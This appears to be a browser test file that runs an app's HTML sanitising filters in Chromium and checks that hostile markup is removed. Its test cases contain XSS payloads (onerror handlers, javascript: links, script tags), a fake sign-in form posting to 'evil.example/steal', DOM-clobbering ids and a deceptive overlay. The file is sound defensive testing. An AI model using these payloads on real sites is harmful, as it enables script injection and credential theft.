/*
 * Runs the markup filters in a real Chromium page and compares the DOM that the browser builds
 * from their output. The setup bundles PAGE_SCRIPT in memory, loads it into a blank document and
 * waits for the sanitiser. The cases then call the page's `insertFiltered` through `insert`, which
 * brings the findings back as plain data. They share one page, and inserted elements stay in its
 * body from case to case.
 */
import { fileURLToPath } from 'node:url';
import { build } from 'esbuild';
import type { Browser, Page } from 'playwright-core';
import { launchBrowser } from './support/chromium';

/**
 * Two folders up from this test. The relative imports inside PAGE_SCRIPT resolve against it,
 * because a script given as text has no folder of its own.
 */
const REPO_ROOT = fileURLToPath(new URL('../../', import.meta.url));

/** The page's script: the markup filters over the page's own window, as the started app makes them. */
const PAGE_SCRIPT = `
import { injectorFilterContext } from './core/filters/filter-context';
import { createHtml } from './core/filters/html';
import { createTimeFormat } from './core/filters/time-format';
import { sanitiserOf } from './core/filters/sanitiser';

const logger = { entity: 'page', log() {}, warn() {}, error() {}, debug() {} };
const environment = { serverUrl: () => 'https://salon.test/ulmo' };
const injector = {
  get: (name) => (name === '$window' ? window : { init: () => logger }),
  find: (name) => (name === '$$Environment' ? environment : undefined),
};
const context = injectorFilterContext(injector);
const filters = { html: createHtml(context), timeFormat: createTimeFormat(context) };
// The sanitiser's code comes after the start: what the filter gives before it is in, then its arrival.
window.beforeSanitiser = filters.html('<b>Promo</b><img src=x onerror="window.__hostile = true">');
window.sanitiserIn = Promise.resolve(sanitiserOf(injector).clean(''));

/** Inserts what a filter gives as markup, the way v-html does, and reads back what the page built. */
window.insertFiltered = (name, input, options) => {
  const element = document.createElement('div');
  element.innerHTML = filters[name](input, options);
  document.body.append(element);
  return {
    markup: element.innerHTML,
    scripts: element.querySelectorAll('script').length,
    handlers: [...element.querySelectorAll('*')].flatMap((node) => node.getAttributeNames().filter((attribute) => attribute.startsWith('on'))),
    cordova: typeof window.cordova,
  };
};
`;

/**
 * The findings of one insertion, made of strings and numbers so that they survive the trip from
 * the page to the test process.
 */
interface Inserted {
  /**
   * Read back from the DOM after parsing, so the expected texts use the browser's own
   * serialisation, such as `data-qor-outside-link=""` with its empty value.
   */
  markup: string;
  /**
   * Counted as elements, because a script put in through innerHTML does not run and would leave no
   * other trace.
   */
  scripts: number;
  handlers: string[];
  /** What the page's `cordova` global is after the markup went in. */
  cordova: string;
}

let browser: Browser;
let page: Page;

beforeAll(async () => {
  // The bundle stays in memory, and the `iife` format lets it load as a classic script tag, which
  // could not contain import statements.
  const result = await build({
    stdin: { contents: PAGE_SCRIPT, resolveDir: REPO_ROOT, sourcefile: 'filters-page.ts', loader: 'ts' },
    bundle: true,
    write: false,
    format: 'iife',
    platform: 'browser',
    logLevel: 'silent',
  });
  browser = await launchBrowser();
  page = await browser.newPage();
  await page.setContent('<!doctype html><html><head><meta charset="utf-8"></head><body></body></html>');
  await page.addScriptTag({ content: result.outputFiles[0].text });
  // `evaluate` waits for the promise the page returns. Without this step the cases could run while
  // the html filter still gives an empty string.
  await page.evaluate(() => (window as unknown as { sanitiserIn: Promise<string> }).sanitiserIn);
});

afterAll(async () => {
  // The browser is undefined when the bundling fails before the launch, hence the optional call.
  await browser?.close();
});

/**
 * Calls the page's `insertFiltered`. The three values travel as one array because `evaluate`
 * passes a single argument to the page.
 */
function insert(name: string, input: unknown, options?: unknown): Promise<Inserted> {
  return page.evaluate(
    ([n, i, o]) => (window as unknown as { insertFiltered(n: unknown, i: unknown, o: unknown): Inserted }).insertFiltered(n, i, o),
    [name, input, options] as const,
  );
}

describe('markup filters in the browser', () => {
  it('html gives no markup before the sanitiser is in', async () => {
    // The value was stored while the page script first ran, so it still shows the early answer
    // although the sanitiser has arrived by now.
    expect(await page.evaluate(() => (window as unknown as { beforeSanitiser: string }).beforeSanitiser)).toBe('');
  });

  // Cases for the filter without options. An https link keeps its address and gains the outside
  // mark, a new target and `rel`, while an http link is left as a bare `<a>`, even when its markup
  // already carried the mark.
  it.each([
    ['keeps harmless markup', '<p>Nuovo <i>colore</i> in salone</p>', '<p>Nuovo <i>colore</i> in salone</p>'],
    ['drops scripts and handlers', '<b onclick="steal()">Promo</b><script>alert(1)</script>', '<b>Promo</b>'],
    ['drops an image error handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['drops script addresses', '<a href="javascript:alert(1)">apri</a>', '<a>apri</a>'],
    ['keeps an https link, to open outside the app', '<a href="https://news.example.com/a">apri</a>', '<a href="https://news.example.com/a" data-qor-outside-link="" target="_blank" rel="noopener noreferrer">apri</a>'],
    ['takes the address of an http link', '<a href="http://news.example.com/a">apri</a>', '<a>apri</a>'],
    ['takes a forged mark off a link it makes inert', '<a href="http://news.example.com/a" data-qor-outside-link>apri</a>', '<a>apri</a>'],
    ['keeps bold text and lists', '<p><b>Chiusura</b></p><ol><li>uno</li></ol><ul><li>due</li></ul>', '<p><b>Chiusura</b></p><ol><li>uno</li></ol><ul><li>due</li></ul>'],
  ])('html %s', async (_case, input, expected) => {
    const inserted = await insert('html', input);
    // `cordova` holds the result of `typeof`, so the text 'undefined' means that no inserted
    // element became a window property of that name, as an element with that id would.
    expect(inserted).toEqual({ markup: expected, scripts: 0, handlers: [], cordova: 'undefined' });
  });

  const SALON_PICTURE = 'https://salon.test/ulmo/rest/resource/image?uid=news-1';
  // Cases for the `server` option, which is stricter. The plain filter above keeps `x.png` as a
  // picture source, while here a picture from outside the salon server is reduced to `<img>`. Form
  // elements go but their text stays: select, textarea and label with the texts a, t and l leave
  // `atl`.
  it.each([
    ['keeps harmless markup', '<p>Nuovo <b>colore</b><br>in salone</p>', '<p>Nuovo <b>colore</b><br>in salone</p>'],
    ['drops a sign-in form and its fields', '<form action="https://evil.example/steal"><p>Accedi</p><input name="u"><input type="password" name="p"><button>Entra</button></form>', '<p>Accedi</p>Entra'],
    ['drops every kind of field', '<select><option>a</option></select><textarea>t</textarea><label>l</label>', 'atl'],
    ['keeps an https link, its own target replaced, to open outside the app', '<a href="https://salon.example/promo" target="frame-of-the-app">promo</a>', '<a href="https://salon.example/promo" data-qor-outside-link="" target="_blank" rel="noopener noreferrer">promo</a>'],
    ['drops a plain http link', '<a href="http://salon.example/promo">promo</a>', '<a>promo</a>'],
    ['drops a link to the app\'s own pages', '<a href="#/login">accedi</a>', '<a>accedi</a>'],
    ['drops script and data addresses', '<a href="javascript:alert(1)">x</a><a href="data:text/html,x">y</a>', '<a>x</a><a>y</a>'],
    ['keeps a picture of the salon server', `<img src="${SALON_PICTURE}" alt="novità">`, `<img src="${SALON_PICTURE}" alt="novità">`],
    ['drops pictures from anywhere else', '<img src="https://tracker.example/pixel.gif"><img src="https://salon.test/elsewhere.png"><img src="https://salon.test.evil.example/ulmo/rest/resource/image?uid=1">', '<img><img><img>'],
    ['drops a covering overlay, keeping colours', '<div style="position:fixed; inset:0; z-index:9999; background-color: white; color: red">Sessione scaduta</div>', '<div style="background-color: white; color: red;">Sessione scaduta</div>'],
    ['drops the app\'s own layout classes', '<div class="p-a w-p100 h-p100">x</div>', '<div>x</div>'],
    ['drops ids and names, so no element stands for a global', '<a id="cordova" name="cordova">x</a><img name="cordova">', '<a>x</a><img>'],
    ['drops frames, styles and embedded documents', '<iframe src="https://evil.example"></iframe><style>body{display:none}</style><object data="x"></object><svg><a href="https://evil.example"><text>x</text></a></svg>', ''],
  ])('html of server markup %s', async (_case, input, expected) => {
    const inserted = await insert('html', input, 'server');
    expect(inserted).toEqual({ markup: expected, scripts: 0, handlers: [], cordova: 'undefined' });
  });

  it('runs nothing of hostile markup once it is in the page', async () => {
    await insert('html', '<img src=x onerror="window.__hostile = true"><script>window.__hostile = true</script><svg><a xlink:href="javascript:window.__hostile = true"><text>x</text></a></svg>');
    // The synthetic clicks reach every link and picture in the document, including those left by
    // earlier cases, so a surviving script address would get its chance to run.
    await page.evaluate(() => document.querySelectorAll('a, img').forEach((element) => element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }))));
    // A picture's error event comes only after its load has failed, so the flag is read after a
    // short pause.
    await new Promise((resolve) => setTimeout(resolve, 200));
    expect(await page.evaluate(() => (window as unknown as { __hostile?: boolean }).__hostile)).toBeUndefined();
  });

  it('timeFormat shows markup in a clock text as text', async () => {
    const inserted = await insert('timeFormat', '<img src=x onerror=alert(1)>:30', { format: 'row' });
    expect(inserted.handlers).toEqual([]);
    // `insert` appends to the body, so the last child is the element just made. The part before
    // the colon must come back as literal text, which shows that it was escaped and not parsed.
    expect(await page.evaluate(() => document.body.lastElementChild?.querySelector('.hours')?.textContent)).toBe('<img src=x onerror=alert(1)>');
  });
});
